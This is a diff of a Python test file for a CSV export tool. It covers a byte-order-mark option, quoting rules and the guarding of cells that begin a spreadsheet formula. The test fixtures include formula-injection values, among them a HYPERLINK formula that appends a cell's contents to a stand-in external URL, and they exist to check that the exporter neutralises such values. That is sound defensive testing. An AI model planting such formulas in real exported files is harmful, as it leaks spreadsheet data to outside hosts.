@@ -35,6 +35,8 @@ import time
 import unicodedata
 import unittest
 
+from csv_reading import split_list, unguarded
+
 COMMAND = []  # the runner, if any, and the program
 UNDER_RUNNER = False
 HERE = pathlib.Path(__file__).resolve().parent
@@ -308,7 +310,7 @@ def check_csv(test, result):
     test.assertEqual(header, CARD_KEYS)
     first, second = dict(zip(header, first)), dict(zip(header, second))
     test.assertEqual((first["id"], second["id"]), ("r-1", "r-2"))
-    test.assertEqual(first["items"], "Hoodie; Mug")  # a list, joined
+    test.assertEqual(first["items"], "Hoodie; Mug")  # a list, joined (and quoted)
     test.assertEqual(first["updated_at"], "2026-03-01T11:30:00.25Z")
     test.assertEqual(first["stale"], "false")
     test.assertEqual(first["contact_label"], "'@wren")  # "@" begins a formula
@@ -326,22 +328,24 @@ FORMULAS = json.dumps([{"id": f"f-{i}", "customer_name": name, "items": ["=1+1",
                        for i, name in enumerate(FORMULA_NAMES)])
 
 
-def guarded(text):
-    return "'" + text if text[:1] in ("=", "+", "-", "@", "\t", "\r") else text
-
-
 def check_formulas_guarded(test, result):
     header, *rows = csv_table(test, result)
     test.assertEqual(header, ["customer_name", "items", "id"])
-    test.assertEqual(rows, [[guarded(name), "'=1+1; Mug", f"f-{i}"]
-                            for i, name in enumerate(FORMULA_NAMES)])
-    # Quoted only where RFC 4180 needs it, quotes doubled.
+    # Read back as docs/cards.md says, each cell is what the card holds.
+    test.assertEqual([[unguarded(name), split_list(items), unguarded(id_)]
+                      for name, items, id_ in rows],
+                     [[name, ["=1+1", "Mug"], f"f-{i}"] for i, name in enumerate(FORMULA_NAMES)])
+    # Quoted for any separator, quotes doubled, guarded where a piece
+    # begins a formula.
     lines = result.stdout.decode("utf-8").split("\r\n")
-    test.assertEqual(lines[1], '"\'=HYPERLINK(""http://x.example/?""&A1,""Open"")",\'=1+1; Mug,f-0')
-    test.assertEqual(lines[2], "'+1,'=1+1; Mug,f-1")
-    test.assertIn('"a,b",\'=1+1; Mug,f-6', lines)
-    test.assertIn('"say ""hi""",\'=1+1; Mug,f-7', lines)
-    test.assertIn('"two\nlines",\'=1+1; Mug,f-8', lines)
+    test.assertEqual(lines[1],
+                     '"\'=HYPERLINK(""http://x.example/?""&A1,""Open"")","\'=1+1; Mug",f-0')
+    test.assertEqual(lines[2], "'+1,\"'=1+1; Mug\",f-1")
+    test.assertIn('"\'\tTab","\'=1+1; Mug",f-4', lines)
+    test.assertIn('"a,b","\'=1+1; Mug",f-6', lines)
+    test.assertIn('"say ""hi""","\'=1+1; Mug",f-7', lines)
+    test.assertIn('"two\nlines","\'=1+1; Mug",f-8', lines)
+    test.assertIn('plain,"\'=1+1; Mug",f-9', lines)
 
 
 def check_keys(keys):
@@ -406,6 +410,13 @@ COMMAND_LINES = [
     ("CSV: quoted where needed, formulas guarded",
      ["-f", "csv", "--columns", "customer_name,items,id", "--now", NOW], FORMULAS, {},
      check_formulas_guarded),
+    ("CSV: a byte-order mark on standard output with --bom always",
+     ["-f", "csv", "--bom", "always", "--columns", "id"], None, {},
+     lambda test, result: test.assertEqual(
+         (result.returncode, result.stdout), (0, b"\xef\xbb\xbfid\r\nr-1\r\nr-2\r\n"))),
+    ("--bom for another format than CSV, refused", ["-f", "ndjson", "--bom", "never"], None, {},
+     refused("dashboard_cards: option --bom: only CSV has a byte-order mark; the format is "
+             "ndjson" + SEE_HELP)),
     ("CSV: the columns chosen, in their order", ["-f", "csv", "--columns", "status,id"], None,
      {}, lambda test, result: test.assertEqual(
          (result.returncode, result.stdout), (0, b"status,id\r\nIn Transit,r-1\r\nMissing,r-2\r\n"))),
@@ -513,23 +524,29 @@ class CommandLines(unittest.TestCase):
 
 
 def csv_cell(value):
-    """A JSON card's value as its CSV cell says it."""
+    """A JSON card's value as its CSV cell says it, read back: a list as
+    the list of its items' texts, records as JSON."""
     if value is None:
         return ""
     if isinstance(value, bool):
         return "true" if value else "false"
     if isinstance(value, list):
-        return "; ".join(csv_cell(element) if isinstance(element, str)
-                         else json.dumps(element, separators=(",", ":"), ensure_ascii=False)
-                         for element in value)
+        return [csv_cell(element) for element in value]
     if isinstance(value, dict):
         return json.dumps(value, separators=(",", ":"), ensure_ascii=False)
     return value
 
 
+def read_back(cell, value):
+    """A CSV cell read back as docs/cards.md says, in the shape of the JSON
+    card's `value`."""
+    return split_list(cell) if isinstance(value, list) else unguarded(cell)
+
+
 class CsvFiles(InFolder):
     """CSV says what the JSON cards say, cell for cell, of orders shaped
-    like a real export, and a .csv file asks for it."""
+    like a real export, and a .csv file asks for it, with a byte-order
+    mark that standard output has not."""
 
     def test_each_cell_is_the_json_cards_value(self):
         generated = self.path / "orders.json"
@@ -545,15 +562,26 @@ class CsvFiles(InFolder):
                 written = run_in(self.path, "-o", "cards.csv", *common, *extra)
                 self.assertEqual((written.returncode, written.stderr), (0, b""))
                 piped = run("-f", "csv", *common, *extra)
-                self.assertEqual((self.path / "cards.csv").read_bytes(), piped.stdout)
+                self.assertEqual((self.path / "cards.csv").read_bytes(),
+                                 b"\xef\xbb\xbf" + piped.stdout)
                 header, *rows = csv_table(self, piped)
                 self.assertEqual(header, list(cards[0]))
                 self.assertEqual(len(rows), 300)
                 for card, row in zip(cards, rows):
-                    self.assertEqual(row, [guarded(csv_cell(value)) for value in card.values()])
+                    self.assertEqual([read_back(cell, value)
+                                      for cell, value in zip(row, card.values())],
+                                     [csv_cell(value) for value in card.values()])
                 if extra:
                     self.assertEqual(header[-2:], ["changes", "before"])
                     self.assertTrue(any(row[-2] for row in rows))
+        # No mark where --bom never says so, nor into a pipe that -o names.
+        never = run_in(self.path, "-o", "plain.csv", "--bom", "never", *common)
+        self.assertEqual((never.returncode, never.stderr), (0, b""))
+        self.assertTrue((self.path / "plain.csv").read_bytes().startswith(b"id,"))
+        if not UNDER_RUNNER:
+            into_pipe = run_in(self.path, "-f", "csv", "-o", "/dev/stdout", *common)
+            self.assertEqual(into_pipe.returncode, 0, into_pipe.stderr)
+            self.assertTrue(into_pipe.stdout.startswith(b"id,"))
 
 
 class Positions(InFolder):
